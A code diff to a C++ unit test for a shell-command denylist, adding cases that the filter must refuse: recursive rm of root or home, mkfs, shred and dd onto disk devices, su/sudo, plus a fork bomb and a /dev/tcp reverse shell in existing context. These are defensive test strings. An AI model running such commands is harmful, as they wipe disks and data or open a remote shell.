@@ -65,7 +65,7 @@ TEST_F(CommandFilterTest, EachDenylistRuleHasAHitAndANearMiss) {
       {":(){ :|:& };:", "all", ":() { echo; }"},
       {"dd if=img of=/dev/sda bs=1M", "disk_write", "dd if=img of=/tmp/disk.img"},
       {"cat img > /dev/nvme0n1", "disk_write", "cat img > /dev/null"},
-      {"mkfs.ext4 /dev/sdb1", "disk_write", "mkfs /dev/sdb1"},
+      {"mkfs.ext4 /dev/sdb1", "disk_write", "fsck.ext4 /dev/sdb1"},
       {"diskutil eraseDisk JHFS+ x disk2", "disk_write", "diskutil list"},
       {"FORMAT D: /q", "disk_write", "format d /q"},
       {"bash -i >& /dev/tcp/10.0.0.1/4242 0>&1", "reverse_shell", "bash -i script.sh"},
@@ -150,6 +150,73 @@ TEST_F(CommandFilterTest, EachDenylistRuleHasAHitAndANearMiss) {
     CommandFilter miss = checkCommandFiltered(state, c.miss);
     EXPECT_EQ(miss.kind, "") << c.miss;
     EXPECT_EQ(miss.reason, "") << c.miss;
+  }
+}
+
+// The spellings a Linux shell actually runs: flags apart, long or around other
+// options, quoted operands, the home through a variable, the last word of a line.
+TEST_F(CommandFilterTest, LinuxSpellingsOfTheDangerousCommandsAreRefused) {
+  struct Case {
+    std::string command;
+    std::string kind;  // "" for a command that passes
+  } cases[] = {
+      {"rm -rf --no-preserve-root /", "destructive_rm"},
+      {"rm -r -f /", "destructive_rm"},
+      {"rm -f -r /", "destructive_rm"},
+      {"rm -R -v -f /home/ann", "destructive_rm"},
+      {"rm --recursive --force ~/", "destructive_rm"},
+      {"rm --force -r $HOME", "destructive_rm"},
+      {"rm -rf -- /", "destructive_rm"},
+      {"rm -rf \"$HOME\"", "destructive_rm"},
+      {"rm -rf $HOME/", "destructive_rm"},
+      {"rm -rf \"${HOME}\"", "destructive_rm"},
+      {"rm -fr \"/home/ann\"", "destructive_rm"},
+      {"rm -rf ~", "destructive_rm"},
+      {"cd /tmp && rm -rf ~", "destructive_rm"},
+      {"rm -rf ~;echo gone", "destructive_rm"},
+      {"rm '-rf' ~", "destructive_rm"},
+      {"rm -rf build ~", "destructive_rm"},
+      {"rm -rf build \"$HOME\"", "destructive_rm"},
+      {"rm -rf build /", "destructive_rm"},
+      {"/bin/rm -rf ~/", "destructive_rm"},
+      {"rm -rf build", ""},
+      {"rm -rf ./build ~/build", ""},
+      {"rm -r ~", ""},
+      {"rm -f ~/notes.txt", ""},
+      {"rm -rf \"$HOMEDIR\"", ""},
+      {"rm -rf build; ls ~", ""},
+      {"rm -rf node_modules && cd ~", ""},
+      {"mkfs -t ext4 /dev/sdb1", "disk_write"},
+      {"mkfs /dev/sdb1", "disk_write"},
+      {"mke2fs -t ext4 /dev/sdb1", "disk_write"},
+      {"mkswap /dev/sdb2", "disk_write"},
+      {"/sbin/mkfs.vfat /dev/sdc1", "disk_write"},
+      {"mkdosfs /dev/sdc1", "disk_write"},
+      {"echo mkfsx mkswapfile", ""},
+      {"shred -n1 /dev/sdX", "disk_write"},
+      {"shred -vz '/dev/nvme0n1'", "disk_write"},
+      {"shred -u notes.txt", ""},
+      {"dd if=/dev/zero of=/dev/dm-0", "disk_write"},
+      {"dd if=img of=/dev/md127 bs=1M", "disk_write"},
+      {"dd if=img of=/dev/mapper/vg0-root", "disk_write"},
+      {"dd if=img of=/dev/disk/by-id/usb-Stick-0:0", "disk_write"},
+      {"dd if=img of=\"/dev/sda\"", "disk_write"},
+      {"dd if=img of=/dev/nbd0", "disk_write"},
+      {"dd if=img of=/dev/sr0", "disk_write"},
+      {"dd if=/dev/dm-0 of=backup.img", ""},
+      {"dd if=/dev/zero of=/dev/null count=1", ""},
+      {"cat img > /dev/dm-1", "disk_write"},
+      {"echo x > /dev/null; echo y >/dev/stderr", ""},
+      {"sudo -i", "sudo"},
+      {"su", "sudo"},
+      {"echo hi && su", "sudo"},
+      {"su; id", "sudo"},
+      {"(su)", "sudo"},
+      {"su -", "sudo"},
+      {"echo summary suffix", ""},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(checkCommandFiltered(state, c.command).kind, c.kind) << c.command;
   }
 }
 
